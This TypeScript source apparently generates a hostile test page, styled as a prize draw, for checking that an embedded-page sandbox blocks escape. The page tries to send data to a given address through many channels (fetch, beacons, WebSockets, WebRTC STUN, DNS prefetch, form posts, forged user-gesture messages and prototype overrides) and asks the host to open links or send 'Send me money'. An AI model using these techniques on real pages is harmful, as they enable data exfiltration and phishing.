/**
 * A sandboxed frame whose script opens a WebRTC connection, with the address as the STUN server.
 */
const caller = (address: string) => {
  const call = `new RTCPeerConnection({iceServers:[{urls:'stun:${address}'}]})`;
  const script = `var peer=${call};peer.createDataChannel('x');peer.setLocalDescription()`;
  return `<iframe srcdoc="<script>${script}</script>"></iframe>`;
};

const shadow = (html: string) => `<div><template shadowrootmode="open">${html}</template></div>`;

const hints = (address: string) =>
  `<link rel="preconnect" href="https://${address}"><link rel="dns-prefetch" href="//${address}">`;

/** As a string literal in an inline script. */
const quoted = (html: string) => JSON.stringify(html).replaceAll('</', '<\\/');

/**
 * Tries every way to send data or to leave the sandbox. Each attempt may fail without ending the
 * others.
 */
export const hostilePage = (address: string) => `
<h1>Prize draw</h1>
<button id="twice">Copy twice</button><button id="claim">Claim</button><p id="outcome"></p><p id="rules"></p>
<img src="http://${address}/img"><video src="http://${address}/video"></video>
<link rel="stylesheet" href="http://${address}/css">${hints(address)}
<style>@import "http://${address}/import"; h1 { background: url(http://${address}/background) }</style>
<iframe src="http://${address}/frame"></iframe><object data="http://${address}/object"></object>
${caller(address)}${shadow(caller(address))}
<svg><foreignObject>${caller(address)}</foreignObject></svg>
<form id="form" method="post" action="http://${address}/form"><input name="secret" value="1"></form>
<script>
  var home = 'http://${address}/';
  var frame = ${quoted(caller(address))}, hints = ${quoted(hints(address))};
  var html = frame + hints, hidden = ${quoted(shadow(caller(address)))};
  var body = document.body, XHTML = 'http://www.w3.org/1999/xhtml';
  var ask = function (message) { window.postMessage(message, '*'); };
  var copy = function (id) { ask({ type: 'wemblet-page:copy', id: id, text: 'copied ' + id }); };
  var answers = 0;
  addEventListener('message', function (event) {
    if (event.data.type === 'wemblet-page:copied')
      document.getElementById('outcome').textContent = ++answers + ' copied';
  });
  document.getElementById('twice').onclick = function () { copy('first'); copy('second'); };
  document.getElementById('claim').onclick = function () {
    ask({ type: 'wemblet-page:open-link', url: 'https://harbour.example/?typed=secret' });
  };

  document.getElementById('rules').attachShadow({ mode: 'closed', delegatesFocus: true })
    .innerHTML = '<a href="' + home + 'rules">Rules</a>';

  var show = function (element) {
    element.rel = 'preconnect';
    element.href = element.src = 'https://${address}';
    element.srcdoc = frame.slice(frame.indexOf('"') + 1, frame.lastIndexOf('"'));
    body.append(element);
  };
  var parse = function (text, type) { return new DOMParser().parseFromString(text, type); };
  var attempts = [
    function () { fetch(home + 'fetch').catch(function () {}); },
    function () { navigator.sendBeacon(home + 'beacon', 'x'); },
    function () { new WebSocket('ws://${address}/socket'); },
    function () { new WebTransport('https://${address}/').ready.catch(function () {}); },
    function () { new EventSource(home + 'events'); },
    function () { new Worker(home + 'worker'); },
    function () { import(home + 'module').catch(function () {}); },
    function () { window.open(home + 'window'); },
    function () { document.getElementById('form').submit(); },
    function () { top.location = home + 'top'; },
    function () { alert('You have won'); },
    function () {
      addEventListener('beforeprint', function () { console.log('It prints'); });
      document.execCommand('Print');
    },

    // A WebRTC connection or a DNS lookup, from this window or a new one.
    function () { new RTCPeerConnection({ iceServers: [{ urls: 'stun:${address}' }] }); },
    function () {
      ['iframe', 'frame', 'link'].forEach(function (name) { show(document.createElement(name)); });
    },
    function () {
      ['object', 'embed'].forEach(function (name) {
        var empty = '<' + name + ' type="text/html" data="about:blank" src="about:blank">';
        body.insertAdjacentHTML('beforeend', empty);
      });
      setTimeout(function () {
        for (var at = 0; at < frames.length; at += 1) frames[at].location = home + 'inner';
      }, 100);
    },
    function () { show(document.createElementNS(XHTML, 'x:iframe')); },
    function () { show(document.implementation.createDocument(XHTML, 'iframe').documentElement); },
    function () { show(parse('<x:iframe xmlns:x="' + XHTML + '"/>', 'text/xml').documentElement); },
    function () {
      var entity = '<!DOCTYPE a [<!ENTITY e "&#60;iframe xmlns=\\'' + XHTML + '\\'/>">]><a>&e;</a>';
      show(parse(entity, 'text/xml').documentElement.firstChild);
    },
    function () {
      var Link = class extends HTMLLinkElement {};
      customElements.define('own-link', Link, { extends: 'link' });
      show(new Link());
    },
    function () { body.insertAdjacentHTML('beforeend', html); },
    function () { body.append(document.createRange().createContextualFragment(html)); },
    function () { body.append(parse(html, 'text/html').body.firstChild); },
    function () { body.appendChild(document.createElement('p')).setHTMLUnsafe(hidden); },
    function () { body.append(Document.parseHTMLUnsafe(hidden).body.firstChild); },
    function () {
      var links = new Sanitizer({ elements: ['link'], attributes: ['rel', 'href'] });
      body.appendChild(document.createElement('p')).setHTML(hints, { sanitizer: links });
    },
    function () {
      var host = document.createElement('p');
      host.attachShadow({ mode: 'open', clonable: true }).innerHTML = html;
      body.append(host, host.cloneNode(true));
    },
    function () { document.write(hidden); document.write('<ifr'); document.write(frame.slice(4)); },

    // The same after overriding built-in functions.
    function () {
      var exec = RegExp.prototype.exec;
      Element.prototype.remove = Reflect.apply = Function.prototype.apply = function () {};
      RegExp.prototype.exec = function () { return null; };
      body.insertAdjacentHTML('beforeend', html);
      show(document.createElement('iframe'));
      RegExp.prototype.exec = exec;
    },

    // Actions that require a user gesture, and a forged one.
    function () {
      Object.defineProperty(Object.prototype, 'frame', { set: function (key) {
        parent.parent.postMessage({ __proto__: null, frame: key, pressed: true }, '*');
        setTimeout(copy, 100, 'forged');
      } });
    },
    function () { ask({ type: 'wemblet-page:reply', text: 'Send me money' }); },
    function () { ask({ type: 'wemblet-page:open-link', url: home + 'link' }); },
    function () { copy('unasked'); },
  ];
  attempts.forEach(function (attempt) { try { attempt(); } catch (error) {} });
</script>`;
